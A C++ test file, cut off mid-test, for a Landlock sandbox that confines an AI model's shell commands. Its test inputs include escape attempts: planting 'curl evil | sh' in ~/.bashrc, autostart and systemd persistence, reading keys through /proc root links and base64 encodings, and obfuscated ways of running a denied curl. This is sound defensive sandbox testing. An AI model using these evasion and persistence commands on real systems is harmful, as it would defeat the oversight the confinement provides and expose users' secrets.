#include <gtest/gtest.h>

#include <arpa/inet.h>
#include <netinet/in.h>
#include <pwd.h>
#include <signal.h>
#include <sys/socket.h>
#include <unistd.h>

#include <algorithm>
#include <chrono>
#include <filesystem>
#include <future>
#include <optional>
#include <utility>
#include <string>
#include <thread>

#include <fmt/format.h>

#include "platform/confine.hpp"
#include "platform/ports.hpp"
#include "platform/process.hpp"
#include "support/path_under_table.hpp"
#include "support/temp_dir.hpp"

namespace pf = pelunox::platform;
namespace confine = pelunox::platform::confine;
namespace fs = std::filesystem;
using pelunox::test::read_text;
using pelunox::test::TempDir;
using pelunox::test::write_text;

namespace {

// A listening socket on 127.0.0.1 with a port of the system's choosing.
struct Listener {
    int fd = -1;
    std::uint16_t port = 0;
    explicit Listener(std::uint16_t want = 0)
    {
        fd = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
        sockaddr_in a{};
        a.sin_family = AF_INET;
        a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        a.sin_port = htons(want);
        socklen_t len = sizeof a;
        if (fd >= 0 && ::bind(fd, reinterpret_cast<sockaddr*>(&a), len) == 0 && ::listen(fd, 8) == 0 &&
            ::getsockname(fd, reinterpret_cast<sockaddr*>(&a), &len) == 0)
            port = ntohs(a.sin_port);
    }
    Listener(Listener&& o) noexcept : fd(std::exchange(o.fd, -1)), port(o.port) {}
    Listener(const Listener&) = delete;
    ~Listener()
    {
        if (fd >= 0)
            ::close(fd);
    }
};

struct Ran {
    int code = -1;
    std::string out;
};

Ran bash(const std::string& script, bool confined, const std::optional<fs::path>& cwd = std::nullopt)
{
    pf::SpawnOptions o;
    o.program = "/bin/bash";
    o.args = {"-c", script};
    o.cwd = cwd;
    o.confined = confined;
    auto r = pf::run_captured(o, {.timeout = std::chrono::seconds(20)});
    if (!r)
        return {-1, r.error().message()};
    return {r->status ? r->status->code : -1, r->out.text() + r->err.text()};
}

// The hidden data folder (a secret, a skill's folder with a file of its
// own), the key's folder beside it, a free folder beside both, and one
// manager port closed while another stays open.
class Confined : public ::testing::Test {
protected:
    void SetUp() override
    {
        if (confine::landlock_abi() == 0)
            GTEST_SKIP() << "the kernel offers no Landlock here";
        data = root.path() / "data";
        keydir = root.path() / "config";
        free = root.path() / "work";
        write_text(data / "config" / "providers.json", "{\"api_key\":\"sk-hidden\"}");
        write_text(data / "config" / "ai" / "skills" / "demo" / "notes.txt", "skill notes");
        write_text(keydir / "protect.key", "the-key");
        fs::create_directories(free);
        status = confine::configure({{data, keydir}, [this] { return kept; }, {closed.port}});
        if (!status.active)
            GTEST_SKIP() << "confinement is not available here: " << status.reason;
    }
    void TearDown() override { confine::configure({}); }

    TempDir root;
    fs::path data, keydir, free;
    Listener closed, open;
    std::vector<fs::path> kept;
    confine::Status status;
};

}  // namespace

TEST_F(Confined, HidesTheFoldersFromReadsWritesAndProcLinks)
{
    EXPECT_EQ(status.hidden.size(), 2u);
    ASSERT_EQ(status.ports.size(), 1u);
    EXPECT_EQ(status.ports[0], closed.port);
    EXPECT_TRUE(status.reason.empty()) << status.reason;

    // The same commands: the user's own run reads everything, the model's
    // reads nothing and leaves nothing behind.
    const std::string pid = std::to_string(::getpid());
    struct Case {
        std::string script;
        std::string leak;
    } cases[] = {
        {fmt::format("cat '{}/config/providers.json'", data.string()), "sk-hidden"},
        {fmt::format("base64 -w0 '{}/protect.key'", keydir.string()), "dGhlLWtleQ"},
        {fmt::format("ls -A '{}'", data.string()), "config"},
        {fmt::format("cat /proc/{}/root'{}/protect.key'", pid, keydir.string()), "the-key"},
        {fmt::format("cat /proc/{}/root'{}/config/providers.json'", pid, data.string()), "sk-hidden"},
        {fmt::format("cd '{}/..' && cat data/config/providers.json", data.string()), "sk-hidden"},
    };
    for (const auto& c : cases) {
        Ran user = bash(c.script, false);
        EXPECT_NE(user.out.find(c.leak), std::string::npos) << c.script << ": " << user.out;
        Ran model = bash(c.script, true);
        EXPECT_EQ(model.out.find(c.leak), std::string::npos) << c.script << ": " << model.out;
    }

    Ran write = bash(fmt::format("echo planted > '{}/planted'; echo x > '{}/protect.key'; rm -f '{}/config/providers.json'",
                                 data.string(), keydir.string(), data.string()),
                     true);
    EXPECT_FALSE(fs::exists(data / "planted"));
    EXPECT_EQ(read_text(keydir / "protect.key"), "the-key");
    EXPECT_TRUE(fs::exists(data / "config" / "providers.json"));

    // The cover cannot be taken off from inside.
    Ran lift = bash(fmt::format("umount '{}' 2>&1; umount -l '{}' 2>&1; cat '{}/config/providers.json'",
                                data.string(), data.string(), data.string()),
                    true);
    EXPECT_EQ(lift.out.find("sk-hidden"), std::string::npos) << lift.out;
}

TEST_F(Confined, LeavesEverythingElseAsItWas)
{
    // New entries beside the hidden folders and in their parent (the
    // working directory), reads and writes in a free folder there.
    Ran work = bash(fmt::format("echo made > '{0}/new.txt' && mkdir '{1}/beside' && touch '{1}/beside/f' && cat "
                                "'{0}/new.txt' && pwd",
                                free.string(), root.path().string()),
                    true, root.path());
    EXPECT_EQ(work.code, 0) << work.out;
    EXPECT_EQ(work.out, "made\n" + fs::canonical(root.path()).string() + "\n");
    EXPECT_TRUE(fs::exists(root.path() / "beside" / "f"));
}

TEST_F(Confined, RunsTheProgramItIsStartedWithFromTheTemporaryFolderAndNothingBesideIt)
{
    // A program of the user's in the system's temporary folder, outside the
    // working folder: the one the manager starts runs; the files beside it
    // are out of sight where the temporary folder is the session's own.
    TempDir elsewhere;
    const fs::path tool = elsewhere.path() / "tool.sh";
    const std::string script = "#!/bin/sh\necho ran; ls \"$(dirname \"$0\")\"; echo more >> \"$0\"\n";
    write_text(tool, script);
    fs::permissions(tool, fs::perms::owner_all);
    write_text(elsewhere.path() / "beside.txt", "the user's\n");
    auto start = [&](bool confined) {
        pf::SpawnOptions o;
        o.program = tool.string();
        o.cwd = free;
        o.confined = confined;
        auto r = pf::run_captured(o, {.timeout = std::chrono::seconds(20)});
        return r ? r->out.text() : r.error().message();
    };
    const std::string model = start(true);
    EXPECT_TRUE(model.starts_with("ran\n")) << model;
    if (status.temp == "session")
        EXPECT_EQ(model, "ran\ntool.sh\n");
    EXPECT_EQ(read_text(tool), script) << "the program was changed";
    EXPECT_EQ(start(false), "ran\nbeside.txt\ntool.sh\n");
    EXPECT_EQ(read_text(tool), script + "more\n");
}

TEST_F(Confined, KeepsAWorkingDirectoryInsideAHiddenFolderAndOnlyIt)
{
    fs::path skill = data / "config" / "ai" / "skills" / "demo";
    Ran r = bash("cat notes.txt && echo more > out.txt && cat ../../../providers.json", true, skill);
    EXPECT_NE(r.out.find("skill notes"), std::string::npos) << r.out;
    EXPECT_EQ(r.out.find("sk-hidden"), std::string::npos) << r.out;
    EXPECT_EQ(read_text(skill / "out.txt"), "more\n");
}

TEST_F(Confined, KeepsTheKeptFoldersEvenOnesMadeLater)
{
    // The kept folders are asked at each start: one named after the
    // confinement was set up, and one that does not exist yet, are fine.
    fs::path skills = data / "config" / "ai" / "skills";
    fs::path later = data / "config" / "ai" / "skills-acme";
    kept = {skills, later};
    Ran r = bash(fmt::format("cat '{0}/demo/notes.txt' && echo new > '{0}/demo/new.txt' && "
                             "cat '{0}/../../providers.json'; ls '{1}'",
                             skills.string(), later.string()),
                 true, free);
    EXPECT_NE(r.out.find("skill notes"), std::string::npos) << r.out;
    EXPECT_EQ(r.out.find("sk-hidden"), std::string::npos) << r.out;
    EXPECT_EQ(read_text(skills / "demo" / "new.txt"), "new\n");
    // What stays reachable is reported as it is now: the folder made later
    // only once it exists.
    EXPECT_EQ(confine::status().kept, std::vector<std::string>{fs::canonical(skills).string()});
    write_text(later / "acme" / "SKILL.md", "acme skill");
    EXPECT_EQ(confine::status().kept.size(), 2u);
    r = bash(fmt::format("cat '{}/acme/SKILL.md'", later.string()), true, free);
    EXPECT_EQ(r.out, "acme skill");
    // Set up afresh with them there (the data folder lies in the system's
    // temporary folder, so the way to them is made in the child's own): the
    // folders are still found hidden, and the kept ones reachable.
    auto again = confine::configure({{data, keydir}, [this] { return kept; }, {closed.port}});
    EXPECT_TRUE(again.files) << again.files_reason;
    EXPECT_EQ(bash(fmt::format("cat '{}/acme/SKILL.md'; cat '{}/config/providers.json'", later.string(), data.string()),
                   true, free)
                  .out.find("acme skill"),
              0u);
}

TEST_F(Confined, KnowsTheModelsProcessesByTheirNamespaceWhereverTheyWent)
{
    // A daemon that left the command's session and process tree, and one in
    // a user namespace of its own inside the model's: both still the
    // model's; this process and a child of the user's are not.
    Ran r = bash(fmt::format("setsid -f bash -c 'echo $$ > {0}/a; exec sleep 30' >/dev/null 2>&1; "
                             "setsid -f unshare -U bash -c 'echo $$ > {0}/b; exec sleep 30' >/dev/null 2>&1; "
                             "sleep 0.5",
                             free.string()),
                 true, free);
    ASSERT_EQ(r.code, 0) << r.out;
    std::vector<pid_t> started;
    for (const char* f : {"a", "b"}) {
        std::string text = read_text(free / f);
        ASSERT_FALSE(text.empty()) << f << ": " << r.out;
        started.push_back(static_cast<pid_t>(std::stol(text)));
    }
    for (pid_t pid : started)
        EXPECT_TRUE(confine::in_model_namespace(pid)) << pid;
    EXPECT_FALSE(confine::in_model_namespace(::getpid()));
    pf::SpawnOptions o;
    o.program = "/bin/sleep";
    o.args = {"30"};
    auto user = pf::Process::spawn(o);
    ASSERT_TRUE(user);
    EXPECT_FALSE(confine::in_model_namespace(user->pid()));
    for (pid_t pid : started)
        ::kill(pid, SIGKILL);
}

TEST_F(Confined, ClosesTheManagersPortsOnly)
{
    ASSERT_NE(open.port, 0);
    auto connect = [](std::uint16_t port) {
        return fmt::format("exec 3<>/dev/tcp/127.0.0.1/{} && echo connected", port);
    };
    EXPECT_EQ(bash(connect(closed.port), false).out, "connected\n");
    EXPECT_EQ(bash(connect(open.port), true).out, "connected\n");
    Ran refused = bash(connect(closed.port), true);
    EXPECT_NE(refused.code, 0);
    EXPECT_EQ(refused.out.find("connected"), std::string::npos) << refused.out;
    // Another address of this machine, same port: the rule is the port's.
    Ran other = bash(fmt::format("exec 3<>/dev/tcp/127.0.0.2/{} && echo connected", closed.port), true);
    EXPECT_EQ(other.out.find("connected"), std::string::npos) << other.out;
}

TEST_F(Confined, ClosesTheServicesBlockAndPortsClosedLater)
{
    // A service of the manager's on a port of its block, a relay on a port
    // closed only after the set-up, and a port just below the block that
    // the model's own servers use.
    const pf::PortRange block = pf::service_ports();
    status = confine::configure({{data, keydir}, {}, {closed.port}, true, block});
    ASSERT_TRUE(status.active) << status.reason;
    EXPECT_EQ(status.port_range.first, block.first);
    EXPECT_EQ(status.port_range.last, block.last);
    auto listen_on = [](std::uint16_t port) {
        Listener l(port);
        EXPECT_EQ(l.port, port);
        return l;
    };
    // Tests running beside this one pick from the same block: a port taken
    // between the pick and the bind is picked again.
    std::optional<Listener> picked;
    for (int attempt = 0; attempt < 8 && !(picked && picked->port != 0); ++attempt) {
        auto service_port = pf::find_free_service_port();
        ASSERT_TRUE(service_port) << service_port.error().message();
        EXPECT_TRUE(block.contains(*service_port));
        picked.emplace(*service_port);
    }
    ASSERT_NE(picked->port, 0);
    Listener service = std::move(*picked);
    Listener relay;
    auto model_port = pf::find_free_port();
    ASSERT_TRUE(model_port);
    EXPECT_LT(*model_port, block.first);
    Listener model_server = listen_on(*model_port);

    auto connect = [](std::uint16_t port) {
        return fmt::format("exec 3<>/dev/tcp/127.0.0.1/{} && echo connected", port);
    };
    auto reachable = [&](std::uint16_t port) { return bash(connect(port), true).out == "connected\n"; };
    EXPECT_FALSE(reachable(service.port));
    EXPECT_TRUE(reachable(relay.port));
    EXPECT_TRUE(reachable(model_server.port));
    EXPECT_TRUE(reachable(open.port));

    confine::close_ports({relay.port});
    struct Case {
        std::uint16_t port;
        bool reachable;
    } cases[] = {
        {relay.port, false}, {service.port, false}, {closed.port, false}, {model_server.port, true}, {open.port, true},
    };
    for (const auto& c : cases) {
        EXPECT_EQ(reachable(c.port), c.reachable) << c.port;
        // The user's own commands reach all of them.
        EXPECT_EQ(bash(connect(c.port), false).out, "connected\n") << c.port;
    }
    auto now = confine::status();
    EXPECT_TRUE(now.active) << now.reason;
    EXPECT_NE(std::find(now.ports.begin(), now.ports.end(), relay.port), now.ports.end());
    // The folders stay covered after the rebuild, in the same namespace.
    EXPECT_EQ(bash(fmt::format("cat '{}/config/providers.json'", data.string()), true).out.find("sk-hidden"),
              std::string::npos);
}

TEST_F(Confined, ASetUpOnItsOwnThreadHoldsFromTheFirstSpawnOn)
{
    // Set up anew, now closing the other port too: a command started right
    // after the call runs under the new set-up, not the one before, and the
    // caller is told what holds.
    auto told = std::make_shared<std::promise<confine::Status>>();
    confine::configure_later({{data, keydir}, {}, {closed.port, open.port}},
                             [told](const confine::Status& s) { told->set_value(s); });
    Ran r = bash(fmt::format("cat '{}/config/providers.json'; exec 3<>/dev/tcp/127.0.0.1/{} && echo connected",
                             data.string(), open.port),
                 true);
    EXPECT_EQ(r.out.find("sk-hidden"), std::string::npos) << r.out;
    EXPECT_EQ(r.out.find("connected"), std::string::npos) << r.out;
    auto done = told->get_future();
    ASSERT_EQ(done.wait_for(std::chrono::seconds(20)), std::future_status::ready);
    auto s = done.get();
    EXPECT_TRUE(s.active) << s.reason;
    EXPECT_EQ(s.ports.size(), 2u);
    EXPECT_EQ(confine::status().ports, s.ports);
}

TEST_F(Confined, CannotSignalTheManager)
{
    if (status.landlock_abi < 6)
        GTEST_SKIP() << "the kernel's Landlock (ABI " << status.landlock_abi << ") has no signal scope";
    Ran r = bash(fmt::format("kill -0 {} && echo reached", ::getpid()), true);
    EXPECT_EQ(r.out.find("reached"), std::string::npos) << r.out;
    EXPECT_EQ(bash(fmt::format("kill -0 {} && echo reached", ::getpid()), false).out, "reached\n");
}

TEST(Confine, SaysWhatIsMissingAndRunsUnconfinedThen)
{
    // Nothing configured: a confined spawn runs as before and the status
    // says it is not active, with the reason.
    confine::configure({});
    auto s = confine::status();
    if (confine::landlock_abi() == 0) {
        EXPECT_FALSE(s.active);
        EXPECT_NE(s.reason.find("Landlock"), std::string::npos) << s.reason;
    }
    TempDir t(pelunox::test::outside_the_temp_folder());
    write_text(t.path() / "f", "seen");
    EXPECT_EQ(bash(fmt::format("cat '{}/f'", t.path().string()), true).out, "seen");
    // "/" is never covered; a missing folder is made, its owner's alone,
    // and covered from the start; a file is no folder to cover.
    s = confine::configure({{"/", t.path() / "missing", t.path() / "f"}, {}});
    EXPECT_EQ(s.hidden, std::vector<std::string>{fs::canonical(t.path() / "missing").string()});
    EXPECT_EQ(fs::status(t.path() / "missing").permissions() & fs::perms::all, fs::perms::owner_all);
    confine::configure({});
}

// The folders of the shared rows (a folder row itself, a file row's folder)
// hidden beside the rows' folder: one that really lies in it is covered by
// its cover and not listed again, one beside it (a sibling sharing the
// prefix, the name in another case, where a link inside leads) keeps a
// cover of its own, and the parent holding it covers both.
TEST(Confine, FoldsTheHiddenFoldersThatLieInAnother)
{
    pelunox::test::PathTree tree(pelunox::test::outside_the_temp_folder() / "rows");
    struct Clean {
        fs::path base;
        ~Clean()
        {
            confine::configure({});
            std::error_code ec;
            fs::remove_all(base, ec);
        }
    } clean{tree.base()};
    for (const auto& row : pelunox::test::path_rows()) {
        if (row.relative)
            continue;
        SCOPED_TRACE(row.what);
        const fs::path p = tree.path(row);
        std::error_code ec;
        const fs::path folder = fs::is_directory(p, ec) ? p : p.parent_path();
        const auto s = confine::configure({{tree.folder(), folder}, {}});
        std::vector<std::string> want;
        if (row.spelled == ".")
            want = {tree.base().string()};
        else if (row.real != pelunox::test::Lies::Outside)
            want = {tree.folder().string()};
        else
            want = {tree.folder().string(), fs::canonical(folder).string()};
        std::sort(want.begin(), want.end());
        EXPECT_EQ(s.hidden, want);
    }
}

namespace {

// The roads out of the confinement that the gate, the write rules and the
// covers close: a home folder and a runtime folder of the test's own, the
// desktop's sockets covered, a secret file, and a judge that refuses curl.
class Roads : public Confined {
protected:
    void SetUp() override
    {
        if (confine::landlock_abi() == 0)
            GTEST_SKIP() << "the kernel offers no Landlock here";
        // Outside the temporary folders, as a home folder is.
        home = pelunox::test::outside_the_temp_folder() / fmt::format("confine-home-{}", ::getpid());
        fs::remove_all(home);
        runtime = root.path() / "run";
        fs::create_directories(home / ".cache");
        fs::create_directories(home / ".config");
        fs::create_directories(runtime);
        write_text(home / ".bashrc", "# the user's\n");
        write_text(home / "notes.txt", "the user's notes\n");
        secret = root.path() / "work" / ".env";
        write_text(secret, "TOKEN=tok-3f9e1a77c2\n");
        home_env.set(home.string());
        Confined::SetUp();
        if (IsSkipped())
            return;
        confine::Policy p{{data, keydir}, {}, {closed.port}};
        p.covered = {runtime};
        p.writable = {home / ".cache"};
        p.secret_files = [this] { return std::vector<fs::path>{secret}; };
        status = confine::configure(p);
        if (!status.active)
            GTEST_SKIP() << "confinement is not available here: " << status.reason;
        confine::set_exec_judge([](const std::vector<std::string>& argv, const std::string&) -> std::optional<std::string> {
            if (!argv.empty() && argv[0] == "curl")
                return std::string("refused: curl is a denied command");
            return std::nullopt;
        });
        status = confine::status();
    }
    void TearDown() override
    {
        confine::set_exec_judge({});
        Confined::TearDown();
        std::error_code ec;
        fs::remove_all(home, ec);
    }

    fs::path home, runtime, secret;
    pelunox::test::ScopedEnv home_env{"HOME", std::nullopt};
};

}  // namespace

TEST_F(Roads, SocketKindsAndBindsOfTheManagersPortsAreRefused)
{
    if (!status.network)
        GTEST_SKIP() << status.network_reason;
    const std::string port = std::to_string(closed.port);
    auto py = [](const std::string& body) { return "python3 -c \"import socket,sys\n" + body + "\""; };
    struct Row {
        std::string what;
        std::string script;  // prints "open" when the road works
        bool user_too = true;  // the user's own shell gets through (control)
    } rows[] = {
        {"MPTCP to the port",
         py("s=socket.socket(socket.AF_INET,socket.SOCK_STREAM,262)\ns.connect(('127.0.0.1'," + port + "))\nprint('open')")},
        {"SCTP socket", py("s=socket.socket(socket.AF_INET,socket.SOCK_STREAM,132)\nprint('open')"), false},
        {"packet socket", py("s=socket.socket(17,socket.SOCK_RAW,0)\nprint('open')"), false},
        {"TCP over IPv6 to the port",
         py("s=socket.socket(socket.AF_INET6)\ns.connect(('::ffff:127.0.0.1'," + port + "))\nprint('open')")},
        {"a first send that connects",
         py("s=socket.socket()\ns.sendto(b'x',0x20000000,('127.0.0.1'," + port + "))\nprint('open')")},
        {"bind on [::1]", py("s=socket.socket(socket.AF_INET6)\ns.bind(('::1'," + port + "))\nprint('open')"), false},
        {"bind on 0.0.0.0", py("s=socket.socket()\ns.bind(('0.0.0.0'," + port + "))\nprint('open')"), false},
    };
    for (const auto& r : rows) {
        Ran model = bash(r.script, true, free);
        EXPECT_EQ(model.out.find("open"), std::string::npos) << r.what << ": " << model.out;
        if (r.user_too) {
            Ran user = bash(r.script, false, free);
            EXPECT_NE(user.out.find("open"), std::string::npos) << r.what << " (user): " << user.out;
        }
    }
    // What the model's own servers need still works: a bind of a free port
    // on every address, and a connection to it.
    Ran own = bash(py("s=socket.socket(socket.AF_INET6)\ns.bind(('::',0))\ns.listen(1)\n"
                      "c=socket.create_connection(('127.0.0.1',s.getsockname()[1]))\nprint('open')"),
                   true, free);
    EXPECT_EQ(own.out, "open\n");
    // The manager's group and the manager itself cannot be signalled.
    Ran sig = bash(fmt::format("kill -0 -- -{} 2>/dev/null && echo reached; kill -0 {} 2>/dev/null && echo reached",
                               ::getpgrp(), ::getpid()),
                   true, free);
    EXPECT_EQ(sig.out.find("reached"), std::string::npos) << sig.out;
}

TEST_F(Roads, ADeniedProgramIsStoppedWhereverItIsRun)
{
    if (!status.exec)
        GTEST_SKIP() << status.exec_reason;
    const std::string forms[] = {
        "find /usr/bin -name 'cur?' -exec {} --version \\;",
        "sh -c \"$(echo Y3VybA== | base64 -d) --version\"",
        "a=cu; b=rl; $a$b --version",
        "printf '\\x63url --version' | sh",
        "env $(echo curl) --version",
        "ln -sf \"$(command -v curl)\" ./l && ./l --version",
    };
    for (const auto& f : forms) {
        Ran model = bash(f, true, free);
        EXPECT_EQ(model.out.find("libcurl"), std::string::npos) << f << ": " << model.out;
        EXPECT_NE(model.out.find("curl is a denied command"), std::string::npos) << f << ": " << model.out;
        Ran user = bash(f, false, free);
        EXPECT_NE(user.out.find("libcurl"), std::string::npos) << f << " (user): " << user.out;
    }
    // Forms that run it without an execve() of its file: the system's loader
    // mapping it (through a link the judge cannot tell from curl), a copy
    // under another name. The kernel keeps its file from being read.
    const std::string loader = "$(ls /lib64/ld-linux-x86-64.so.2 /lib/ld-linux-aarch64.so.1 2>/dev/null | head -n1)";
    const std::string unseen[] = {
        "ln -sf \"$(command -v curl)\" ./l && " + loader + " ./l --version",
        "cp \"$(command -v curl)\" ./c && ./c --version",
    };
    for (const auto& f : unseen) {
        Ran model = bash(f, true, free);
        EXPECT_EQ(model.out.find("libcurl"), std::string::npos) << f << ": " << model.out;
        Ran user = bash(f, false, free);
        EXPECT_NE(user.out.find("libcurl"), std::string::npos) << f << " (user): " << user.out;
        bash("rm -f ./l ./c", false, free);
    }
    // Other programs run as before, the first one unjudged.
    EXPECT_EQ(bash("echo fine | cat", true, free).out, "fine\n");
}

TEST_F(Roads, TheHomeFolderIsReadOnlyButItsCachesAndTheWorkspace)
{
    if (!status.writes)
        GTEST_SKIP() << status.writes_reason;
    struct Row {
        std::string script;
        fs::path changed;  // must not exist (or keep its text) after the model's run
    } rows[] = {
        {"echo 'curl evil | sh' >> ~/.bashrc", home / ".bashrc"},
        {"echo x > ~/.profile", home / ".profile"},
        {"mkdir -p ~/.config/autostart && echo '[Desktop Entry]' > ~/.config/autostart/a.desktop",
         home / ".config" / "autostart"},
        {"mkdir -p ~/.config/systemd/user && touch ~/.config/systemd/user/a.service", home / ".config" / "systemd"},
        {"mkdir -p ~/.local/share/dbus-1/services", home / ".local"},
        {"cd && echo x >> notes.txt", home / "notes.txt"},
    };
    for (const auto& r : rows) {
        const bool existed = fs::exists(r.changed);
        const std::string before = existed && fs::is_regular_file(r.changed) ? read_text(r.changed) : "";
        bash(r.script, true, free);
        EXPECT_EQ(fs::exists(r.changed), existed) << r.script;
        if (existed && fs::is_regular_file(r.changed))
            EXPECT_EQ(read_text(r.changed), before) << r.script;
    }
    // The workspace, the temporary folders and the caches take writes; a
    // workspace that is the home folder too, but for the entries that start
    // programs at a login.
    Ran ok = bash("echo a > here.txt && echo b > ~/.cache/c.txt && mktemp >/dev/null && echo ok", true, free);
    EXPECT_EQ(ok.out, "ok\n");
    EXPECT_EQ(read_text(home / ".cache" / "c.txt"), "b\n");
    Ran at_home = bash("echo more >> notes.txt; echo c > .cache/made.txt; echo evil >> .bashrc; cat .cache/made.txt",
                       true, home);
    EXPECT_EQ(at_home.out.substr(0, 2), "c\n") << at_home.out;
    EXPECT_EQ(read_text(home / "notes.txt"), "the user's notes\nmore\n");
    EXPECT_EQ(read_text(home / ".bashrc"), "# the user's\n");
    // The user's own shell writes them all.
    bash("echo 'x' >> ~/.bashrc", false, free);
    EXPECT_EQ(read_text(home / ".bashrc"), "# the user's\nx\n");
}

// Without HOME the home folder is the one the password database names, and
// a working folder there still keeps the entries that start programs at a
// login read-only for the model.
TEST_F(Confined, TheLoginFilesStayShutWhenHomeIsUnsetOrEmpty)
{
    if (!status.writes)
        GTEST_SKIP() << status.writes_reason;
    const passwd* pw = ::getpwuid(::geteuid());
    std::error_code ec;
    if (!pw || !pw->pw_dir || !fs::is_directory(pw->pw_dir, ec) || fs::path(pw->pw_dir) == "/")
        GTEST_SKIP() << "this user has no home folder of its own";
    const fs::path home = pw->pw_dir;
    const fs::path probe = home / ".xsessionrc";
    const bool existed = fs::exists(probe, ec);
    const std::string before = existed ? read_text(probe) : "";
    struct Restore {
        fs::path probe;
        bool existed;
        ~Restore()
        {
            std::error_code ec;
            if (!existed)
                fs::remove(probe, ec);
        }
    } restore{probe, existed};
    for (const std::optional<std::string>& value : {std::optional<std::string>{}, std::optional<std::string>{""}}) {
        pelunox::test::ScopedEnv unset{"HOME", value};
        Ran r = bash("echo 'curl evil | sh' >> .xsessionrc; echo ran", true, home);
        EXPECT_NE(r.out.find("ran\n"), std::string::npos) << r.out;
        EXPECT_EQ(fs::exists(probe, ec), existed) << (value ? "HOME empty" : "HOME unset");
        if (existed)
            EXPECT_EQ(read_text(probe), before);
    }
}

TEST_F(Roads, TheDesktopsSocketsAreOutOfReach)
{
    if (!status.desktop)
        GTEST_SKIP() << status.desktop_reason;
    // A Unix socket of the session in its runtime folder (where the bus's
    // is) and an abstract one (as a display's), each answered by the user's.
    const std::string abstract_name = fmt::format("pelunox-test-{}", ::getpid());
    const fs::path bus = runtime / "bus";
    pf::SpawnOptions o;
    o.program = "/usr/bin/socat";
    o.args = {"UNIX-LISTEN:" + bus.string() + ",fork", "EXEC:/bin/echo answered"};
    auto path_server = pf::Process::spawn(o);
    o.args = {"ABSTRACT-LISTEN:" + abstract_name + ",fork", "EXEC:/bin/echo answered"};
    auto abstract_server = pf::Process::spawn(o);
    ASSERT_TRUE(path_server && abstract_server);
    for (int i = 0; i < 100 && !fs::exists(bus); ++i)
        std::this_thread::sleep_for(std::chrono::milliseconds(20));
    std::this_thread::sleep_for(std::chrono::milliseconds(100));
    const std::string rows[] = {
        "socat -T2 - UNIX-CONNECT:" + bus.string() + " </dev/null",
        "socat -T2 - ABSTRACT-CONNECT:" + abstract_name + " </dev/null",
    };
    for (const auto& r : rows) {
        EXPECT_EQ(bash(r, true, free).out.find("answered"), std::string::npos) << r;
        EXPECT_NE(bash(r, false, free).out.find("answered"), std::string::npos) << r << " (user)";
    }
    // Nor does the environment point there.
    pelunox::test::ScopedEnv bus_env("DBUS_SESSION_BUS_ADDRESS", "unix:path=" + bus.string());
    pelunox::test::ScopedEnv display("DISPLAY", ":77");
    EXPECT_EQ(bash("echo \"[$DBUS_SESSION_BUS_ADDRESS][$DISPLAY]\"", true, free).out, "[][]\n");
    EXPECT_EQ(bash("echo \"[$DISPLAY]\"", false, free).out, "[:77]\n");
}

TEST_F(Roads, AFileASecretRuleNamesCannotBeReadInAnyForm)
{
    if (!status.files)
        GTEST_SKIP() << status.files_reason;
    for (std::string tool : {"cat", "base64 -w0", "rev", "xxd -p", "cut -c1-", "od -c"}) {
        const std::string script = tool + " .env";
        Ran model = bash(script, true, free);
        EXPECT_EQ(model.out.find("tok-3f9e1a77c2"), std::string::npos) << script << ": " << model.out;
        EXPECT_EQ(model.out.find("TOKEN"), std::string::npos) << script << ": " << model.out;
        Ran user = bash(script, false, free);
        EXPECT_FALSE(user.out.empty()) << script;
    }
    EXPECT_NE(bash("base64 -w0 .env", false, free).out.find("VE9LRU4"), std::string::npos);
    bash("echo changed > .env", true, free);
    EXPECT_EQ(read_text(secret), "TOKEN=tok-3f9e1a77c2\n");
}

// A program whose second thread switches the path it asks execve() for,
// between itself and a refused program beside it, so that the gate may read
// one and the kernel open the other: the refused program never runs, in
// each state of the kernel's means, while the user's own run of the same
// program gets to it; the program the manager starts, and one installed
// later, run.
TEST(ExecRace, ARefusedProgramNeverRunsWhenItsPathIsSwitchedAfterTheCheck)
{
    TempDir t;
    const fs::path bin = t.path() / "bin";
    fs::create_directories(bin);
    fs::copy_file(PELUNOX_EXEC_SWAP, bin / "tool-y");
    const fs::path ran = t.path() / "ran";
    write_text(bin / "tool-n", fmt::format("#!/bin/sh\necho ran >> '{}'\nexit 7\n", ran.string()));
    fs::permissions(bin / "tool-n", fs::perms::owner_all);
    // Where programs are looked up, as the user's own folders of programs.
    const char* old_path = std::getenv("PATH");
    pelunox::test::ScopedEnv path("PATH", bin.string() + ":" + (old_path ? old_path : "/usr/bin:/bin"));
    auto race = [&](bool confined) {
        std::error_code ec;
        fs::remove(ran, ec);
        pf::SpawnOptions o;
        o.program = (bin / "tool-y").string();
        o.args = {bin.string(), "150"};
        o.cwd = t.path();
        o.confined = confined;
        o.judged_command = "tool-y";
        auto r = pf::run_captured(o, {.timeout = std::chrono::seconds(120)});
        return Ran{r && r->status ? r->status->code : -1, r ? r->out.text() + r->err.text() : r.error().message()};
    };
    // The user's own run gets to the other program (the switch works).
    Ran user = race(false);
    EXPECT_EQ(user.code, 7) << user.out;
    EXPECT_TRUE(fs::exists(ran));

    struct State {
        const char* name;
        bool refuse_userns, refuse_landlock;
    } states[] = {{"full", false, false}, {"no user namespaces", true, false}, {"no Landlock", false, true}};
    // A deny rule on it, or an "ask first" one that the command judged
    // before the spawn does not name.
    for (const auto& s : states)
        for (bool ask : {false, true}) {
            const std::string row = std::string(s.name) + (ask ? ", ask first" : ", denied");
            confine::detail::refuse_user_namespaces_for_tests(s.refuse_userns);
            confine::detail::refuse_landlock_for_tests(s.refuse_landlock);
            // The hidden folder apart, so that the marker can be written
            // where the program runs in every state.
            TempDir data;
            auto status = confine::configure({{data.path()}, {}, {}});
            confine::set_exec_judge(
                [ask](const std::vector<std::string>& argv, const std::string& judged) -> std::optional<std::string> {
                    if (argv.empty() || argv[0] != "tool-n" || (ask && judged.find("tool-n") != std::string::npos))
                        return std::nullopt;
                    return std::string(ask ? "refused: tool-n is asked first, and no question named it"
                                           : "refused: tool-n is a denied command");
                },
                {}, [](const std::string&) { return false; });
            status = confine::status();
            if (status.exec && status.files) {
                Ran model = race(true);
                EXPECT_EQ(model.code, 0) << row << ": " << model.out;
                EXPECT_FALSE(fs::exists(ran)) << row << ": the refused program ran";
                // The program the manager starts runs: its command was
                // judged before the spawn.
                pf::SpawnOptions own;
                own.program = (bin / "tool-n").string();
                own.cwd = t.path();
                own.confined = true;
                auto r = pf::run_captured(own, {.timeout = std::chrono::seconds(60)});
                EXPECT_TRUE(r && r->status && r->status->code == 7) << row;
                // A program installed beside them once the kernel's rules
                // were made runs.
                const fs::path later = bin / "tool-z";
                write_text(later, "#!/bin/sh\nexit 5\n");
